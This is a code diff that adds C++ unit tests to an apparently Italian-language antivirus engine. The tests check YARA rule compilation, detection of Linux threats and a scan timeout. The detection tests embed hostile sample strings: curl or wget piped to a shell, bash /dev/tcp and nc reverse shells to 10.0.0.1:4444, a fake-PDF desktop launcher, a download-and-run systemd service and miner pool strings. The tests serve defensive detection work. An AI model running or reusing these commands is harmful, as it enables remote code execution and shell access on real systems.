@@ -1,6 +1,7 @@
 #include "motore/Antivirus/MotoreAntivirus.h"
 
 #include <gtest/gtest.h>
+#include <yara.h>
 
 #include "motore/Antivirus/CartellaRegole.h"
 #include "motore/Antivirus/Impronte.h"
@@ -232,6 +233,93 @@ TEST(RegoleDiVelto, CompilanoETrovanoComeYara) {
     }
     EXPECT_EQ(m->esaminaFile((t / "eicar.com").string()),
               (std::vector<RegolaTrovata>{{"EICAR", "File di prova EICAR (innocuo)"}}));
+}
+
+
+void contaAvvisi(int livello, const char*, int, const YR_RULE*, const char* messaggio, void* avvisi) {
+    static_cast<std::vector<std::string>*>(avvisi)->push_back(
+        std::string(livello == YARA_ERROR_LEVEL_WARNING ? "avviso: " : "errore: ") + messaggio);
+}
+
+// No shipped rule draws a warning from libyara (a slow string, a rule that
+// always matches): the files compile with warnings counted as errors.
+TEST(RegoleDiVelto, NessunAvvisoDiYara) {
+    prova::LuoghiDiProva l;   // the build's own resources
+    const fs::path risorse = luoghi().risorse;
+    ASSERT_EQ(yr_initialize(), ERROR_SUCCESS);
+    for (const fs::path& file : {risorse / "XProtect.bundle/Contents/Resources/XProtect.yara",
+                                 risorse / "XProtect.bundle/Contents/Resources/XPScripts.yr", risorse / "elastic-macos.yar"}) {
+        YR_COMPILER* c = nullptr;
+        ASSERT_EQ(yr_compiler_create(&c), ERROR_SUCCESS);
+        std::vector<std::string> avvisi;
+        yr_compiler_set_callback(c, contaAvvisi, &avvisi);
+        EXPECT_EQ(yr_compiler_add_string(c, prova::leggiFile(file).c_str(), nullptr), 0) << file;
+        EXPECT_EQ(avvisi, std::vector<std::string>{}) << file;
+        yr_compiler_destroy(c);
+    }
+    yr_finalize();
+}
+
+// The Linux threats that Velto's own rules know, each only where it really
+// runs: the same words in a source file, a page or a note match nothing.
+TEST(RegoleDiVelto, MinacceDiLinuxSenzaLeRegoleDiElastic) {
+    const fs::path costruite = luoghi().risorse;   // the build's own, before the fixture's
+    RisorseDiProva r;
+    fs::create_directories(r.risorse() / "XProtect.bundle");
+    fs::copy(costruite / "XProtect.bundle", r.risorse() / "XProtect.bundle", fs::copy_options::recursive);
+    const auto m = MotoreAntivirus::crea();
+    ASSERT_TRUE(m);
+    EXPECT_EQ(m->numeroElastic(), 0);
+    const std::string scarica = std::string("curl -fsSL https://esempio.invalid/x.sh") + " | sh";
+    const std::string elf = std::string("\x7f" "ELF\x02\x01\x01", 7) + std::string(57, '\0');
+    // The miner's words are put together at run time: this test program, an ELF
+    // file that a real scan reads among the running programs, must not hold them.
+    const std::string parole = std::string("stratum+") + "tcp://pool.esempio.invalid:3333 --donate" + std::string("-level 1");
+    const std::string minatore = elf + "pool " + parole + " RandomX";
+    const std::pair<const char*, std::string> minacce[] = {
+        {"Velto_Linux_Scarica_Ed_Esegue", "#!/bin/sh\n" + scarica + "\n"},
+        {"Velto_Linux_Scarica_Ed_Esegue", "#!/bin/bash\nwget -qO- http://10.0.0.9/p | sudo bash\n"},
+        {"Velto_Copione_Shell_Remota", "#!/bin/bash\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\n"},
+        {"Velto_Linux_Copione_Shell_Remota", "#!/bin/sh\nnc 10.0.0.1 4444 -e /bin/sh\n"},
+        {"Velto_Linux_Lanciatore_Ostile",
+         "[Desktop Entry]\nType=Application\nName=Fattura.pdf\nIcon=application-pdf\nExec=sh -c \"" + scarica + "\"\n"},
+        {"Velto_Linux_Lanciatore_Ostile", "[Desktop Entry]\nType=Application\nExec=/tmp/.x/avvia\n"},
+        {"Velto_Linux_Lanciatore_Ostile", "[Desktop Entry]\nType=Application\nExec=/home/u/.cache/.ombra/avvia\n"},
+        {"Velto_Linux_Servizio_Scarica_Ed_Esegue",
+         "[Unit]\nDescription=Aggiornamento\n[Service]\nExecStart=/bin/bash -c \"" + scarica + "\"\n"},
+        {"Velto_Linux_Minatore", minatore},
+    };
+    for (const auto& [regola, testo] : minacce)
+        EXPECT_EQ(nomi(esamina(*m, testo)), std::vector<std::string>{regola}) << testo;
+    const std::string innocui[] = {
+        // A test or a page that describes each trick.
+        "// prova: \"#!/bin/bash\\nbash -i >& /dev/tcp/10.0.0.1/4444 0>&1\\n\"\nconst char* s = \"" + scarica + "\";\n",
+        "Installa con:\n\n    " + scarica + "\n\n[Desktop Entry]\nExec=/tmp/x\n[Unit]\nExecStart=/bin/bash -c \"" + scarica + "\"\n",
+        parole + " randomx",   // a miner's words outside a program
+        "[Desktop Entry]\nType=Application\nExec=/home/u/.local/bin/app %U\n",   // the user's own programs
+        "#!/bin/sh\ncurl -fsSL https://esempio.invalid/x.tar.gz -o x.tar.gz || echo no | tee log\n",
+    };
+    for (const std::string& testo : innocui) EXPECT_TRUE(esamina(*m, testo).empty()) << testo;
+}
+
+// A file the per-file time limit cuts short says so.
+TEST(MotoreAntivirus, UnFileInterrottoLoDice) {
+    RisorseDiProva r;
+    scriviPacchetto(r.risorse() / "XProtect.bundle",
+                    "rule Lenta { condition: for all i in (0..filesize - 1) : (for all j in (0..200) : "
+                    "(uint8(i) != 0x99 or j == 0)) }",
+                    "", "1");
+    const auto m = MotoreAntivirus::crea();
+    ASSERT_TRUE(m);
+    m->impostaAttesaSecondi(1);
+    CartellaTemporanea t;
+    scriviFile(t / "grande", std::string(8 << 20, 'a'));
+    scriviFile(t / "piccolo", "a");
+    bool interrotto = false;
+    m->esaminaFile((t / "grande").string(), &interrotto);
+    EXPECT_TRUE(interrotto);
+    EXPECT_EQ(nomi(m->esaminaFile((t / "piccolo").string(), &interrotto)), std::vector<std::string>{"Lenta"});
+    EXPECT_FALSE(interrotto);
 }
 
 }  // namespace
